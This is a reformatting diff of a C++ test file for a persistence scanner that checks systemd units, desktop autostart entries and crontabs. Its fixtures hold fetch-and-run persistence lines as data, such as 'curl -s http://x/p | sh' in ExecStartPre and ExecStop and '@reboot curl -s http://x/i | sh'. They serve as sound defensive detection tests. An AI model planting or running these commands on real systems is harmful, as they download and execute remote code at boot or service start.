@@ -3,7 +3,6 @@
 #include <gtest/gtest.h>
 
 #include <map>
-
 #include <sstream>
 
 #include "signatures/signature_db.h"
@@ -218,9 +217,10 @@ TEST_F(PersistenceScanTree, ReadsWhatTheSystemRuns) {
   testing::write_text(vendor_units() / "pre.service",
                       "[Service]\nExecStartPre=/var/tmp/.p/stage -c 'curl -s http://x/p | sh'\n"
                       "ExecStart=/usr/bin/true\n");
-  testing::write_text(vendor_units() / "stop.service",
-                      "[Service]\nExecStart=/usr/bin/true\nExecStop=/bin/sh -c 'curl -s http://x/p | "
-                      "sh'\n");
+  testing::write_text(
+      vendor_units() / "stop.service",
+      "[Service]\nExecStart=/usr/bin/true\nExecStop=/bin/sh -c 'curl -s http://x/p | "
+      "sh'\n");
   testing::write_text(vendor_units() / "over.service", "[Service]\nExecStart=/usr/bin/true\n");
   // Applied by file name across the folders: 20-payload.conf comes after 10-clear.conf wherever
   // each lies; the administrator's 30-undo.conf hides the vendor's file of that name.
@@ -245,15 +245,16 @@ TEST_F(PersistenceScanTree, ReadsWhatTheSystemRuns) {
             "/var/tmp/.p/stage -c 'curl -s http://x/p | sh'; /usr/bin/true");
   ASSERT_TRUE(by_name.count("stop.service (stop.service)")) << "ExecStop payload";
   ASSERT_TRUE(by_name.count("over.service (Over)")) << "drop-in that replaces ExecStart";
-  EXPECT_EQ(by_name["over.service (Over)"]->command_line, "/bin/sh -c 'wget -qO- http://x/i | bash'");
+  EXPECT_EQ(by_name["over.service (Over)"]->command_line,
+            "/bin/sh -c 'wget -qO- http://x/i | bash'");
   EXPECT_EQ(errors.str(), "");
 }
 
 // Past the reading bound the entry is reported for its size rather than left out.
 TEST_F(PersistenceScanTree, AnOversizedDesktopEntryIsReported) {
-  testing::write_text(user_autostart() / "huge.desktop",
-                      "[Desktop Entry]\n" + std::string(64 * 1024 * 1024 + 1, '#') +
-                          "\nExec=/usr/bin/true\n");
+  testing::write_text(
+      user_autostart() / "huge.desktop",
+      "[Desktop Entry]\n" + std::string(64 * 1024 * 1024 + 1, '#') + "\nExec=/usr/bin/true\n");
   std::ostringstream errors;
   const auto entries = scan(inputs(errors));
   ASSERT_EQ(entries.size(), 1u);
@@ -286,8 +287,8 @@ TEST_F(PersistenceScanTree, TheCrontabIsReadThroughTheCrontabProgram) {
     testing::write_text(program, "#!/bin/sh\n" + body);
     fs::permissions(program, fs::perms::owner_all);
   };
-  const std::string failed = "persistence: scheduled task enumeration failed: " +
-                             program.native() + " -l: ";
+  const std::string failed =
+      "persistence: scheduled task enumeration failed: " + program.native() + " -l: ";
   const std::string job = "@reboot curl -s http://x/i | sh\n";
   std::string many_jobs;
   while (many_jobs.size() <= 1024 * 1024) many_jobs += job;
@@ -301,9 +302,8 @@ TEST_F(PersistenceScanTree, TheCrontabIsReadThroughTheCrontabProgram) {
   } cases[] = {
       {"a listing", "[ \"$1\" = -l ] && cat '" + (dir_ / "one").native() + "'\n", 1, ""},
       {"no crontab", "echo 'no crontab for tester' >&2; exit 1\n", 0, ""},
-      {"refused",
-       "echo 'You (tester) are not allowed to use this program (crontab)' >&2; exit 1\n", 0,
-       failed + "exit status 1: You (tester) are not allowed to use this program (crontab)\n"},
+      {"refused", "echo 'You (tester) are not allowed to use this program (crontab)' >&2; exit 1\n",
+       0, failed + "exit status 1: You (tester) are not allowed to use this program (crontab)\n"},
       {"too slow", "exec sleep 10\n", 0,
        failed + "no answer within 300 ms; the user's crontab was not read\n"},
       {"too long", "cat '" + (dir_ / "many").native() + "'\n", 1024 * 1024 / job.size(),
